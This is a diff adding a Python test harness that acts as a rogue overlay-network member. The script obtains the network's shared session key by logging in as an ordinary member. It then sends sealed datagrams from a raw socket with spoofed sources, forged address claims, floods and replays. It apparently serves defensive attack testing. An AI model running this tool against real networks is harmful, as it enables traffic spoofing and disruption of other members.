@@ -1,0 +1,140 @@
+#!/usr/bin/env python3
+"""A network member gone bad, for the overlay attack tests.
+
+It logs in to the registration server as any member can (VpcReq from its
+own UDP socket: the server hands every member the network's one session
+key), then sends type-0 datagrams sealed under that key from a raw socket,
+so that their UDP source is whatever it chooses.
+
+  ovly_member.py --client-ini launch/config.ini --bind 198.51.100.66:16999 \\
+      --user mallory --to 198.51.100.11:40000 --target 203.0.113.2 \\
+      claims --count 2000 --ports 1 --first 10.200.0.1 --out result.json
+      each datagram claims a new overlay address (counting up from
+      --first) with a matching inner UDP packet, from --ports source ports
+      (7777 upwards) of the member's address in turn.
+  ovly_member.py ... sources --claim 203.0.113.99 \\
+      --sources 203.0.113.3,192.0.2.7 --count 10 --dport 9999 --out r.json
+      --count datagrams per inner source, each with the header source
+      --claim and an inner UDP packet from that source to --target:--dport.
+
+  ovly_member.py ... replay --claim 203.0.113.99
+      one sealed datagram from --claim, sent again and again unchanged.
+
+--per-sec paces the datagrams (0: as fast as the socket takes them);
+--duration S sends for S seconds (sources and replay go round until then).
+The result file holds {"sent": n, "vid": id}.
+"""
+import argparse
+import json
+import os
+import random
+import socket
+import struct
+import sys
+import time
+
+HERE = os.path.dirname(os.path.abspath(__file__))
+sys.path.insert(0, os.path.join(HERE, "..", "peer"))
+sys.path.insert(0, HERE)
+import ovlywire as w  # noqa: E402
+from ovly_forge import hostport, udp_packet  # noqa: E402
+from ovlyclient import Station  # noqa: E402
+
+
+def login(a):
+    """(vid, token, session key) as the server gives them to a member."""
+    key, host = w.read_client_ini(a.client_ini)
+    bhost, bport = hostport(a.bind)
+    st = Station(key, (bhost, bport))
+    hpwd = "%032x" % random.getrandbits(128)
+    server = (socket.gethostbyname(a.server or host), 16000)
+    pairs = [("vpc_id", "0"), ("ovlyc_hid", str(random.getrandbits(48))), ("user", a.user),
+             ("hpwd", hpwd), ("reg_user", "1")]
+    for _ in range(10):
+        st.send_text(server, "VpcReq", pairs)
+        got = st.recv_text("VpcReply", timeout=3.0)
+        if got and got[1].get("encrypt_key"):
+            h, keys = got
+            st.close()
+            return int(keys["vpc_id"]), h.token, w.unwrap_session_key(hpwd, keys["encrypt_key"]), key
+    sys.exit("no VpcReply from %s:%d" % server)
+
+
+def sealed(key, skey, vid, token, claim, target, inner):
+    h = w.Header(type=w.T_DATA, byte1=6, token=token, vid=vid, dst=target, src=claim)
+    hdr = h.pack()
+    body = w.aes_encrypt(w.session_key32(skey), w.session_iv(hdr), inner)
+    return bytes(w.seal(bytes(hdr) + body, key))
+
+
+def datagrams(a):
+    """(source port, overlay claim, inner source) of each datagram in turn."""
+    if a.mode == "claims":
+        first = w.ip2int(a.first)
+        for i in range(a.count):
+            yield 7777 + i % a.ports, first + i, first + i
+        return
+    sources = a.sources.split(",") if a.mode == "sources" else [a.claim]
+    i = 0
+    while a.duration or i < a.count:
+        for s in sources:
+            yield 7777, w.ip2int(a.claim), w.ip2int(s)
+        i += 1
+
+
+def main():
+    p = argparse.ArgumentParser(description="a member's sealed datagrams from a raw socket")
+    p.add_argument("--client-ini", required=True)
+    p.add_argument("--server")
+    p.add_argument("--bind", required=True, help="the member's own address:port for its login")
+    p.add_argument("--user", default="mallory")
+    p.add_argument("--to", required=True)
+    p.add_argument("--target", required=True, help="the victim's overlay address")
+    p.add_argument("--per-sec", type=float, default=0)
+    p.add_argument("--duration", type=float, default=0)
+    p.add_argument("--out", required=True)
+    sub = p.add_subparsers(dest="mode", required=True)
+    c = sub.add_parser("claims")
+    c.add_argument("--count", type=int, required=True)
+    c.add_argument("--ports", type=int, default=1)
+    c.add_argument("--first", default="10.200.0.1")
+    s = sub.add_parser("sources")
+    s.add_argument("--claim", required=True)
+    s.add_argument("--sources", required=True)
+    s.add_argument("--count", type=int, default=10)
+    s.add_argument("--dport", type=int, default=9999)
+    r = sub.add_parser("replay")
+    r.add_argument("--claim", required=True)
+    r.add_argument("--count", type=int, default=1000)
+    a = p.parse_args()
+    vid, token, skey, key = login(a)
+    to = hostport(a.to)
+    me = hostport(a.bind)[0]
+    target = w.ip2int(a.target)
+    dport = getattr(a, "dport", 9)
+    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
+    sent = 0
+    start = time.monotonic()
+    dg = None
+    for sport, claim, inner_src in datagrams(a):
+        if a.duration and time.monotonic() - start >= a.duration:
+            break
+        while a.per_sec and sent >= (time.monotonic() - start) * a.per_sec:
+            time.sleep(0.002)
+        if dg is None or a.mode != "replay":
+            inner = udp_packet((w.int2ip(inner_src), 5000), (a.target, dport), b"member %d" % sent)
+            dg = sealed(key, skey, vid, token, claim, target, inner)
+        while True:
+            try:
+                raw.sendto(udp_packet((me, sport), to, dg), (to[0], 0))
+                break
+            except (BlockingIOError, InterruptedError):
+                time.sleep(0.001)
+        sent += 1
+    with open(a.out + ".tmp", "w") as f:
+        json.dump({"sent": sent, "vid": vid}, f)
+    os.replace(a.out + ".tmp", a.out)
+
+
+if __name__ == "__main__":
+    main()
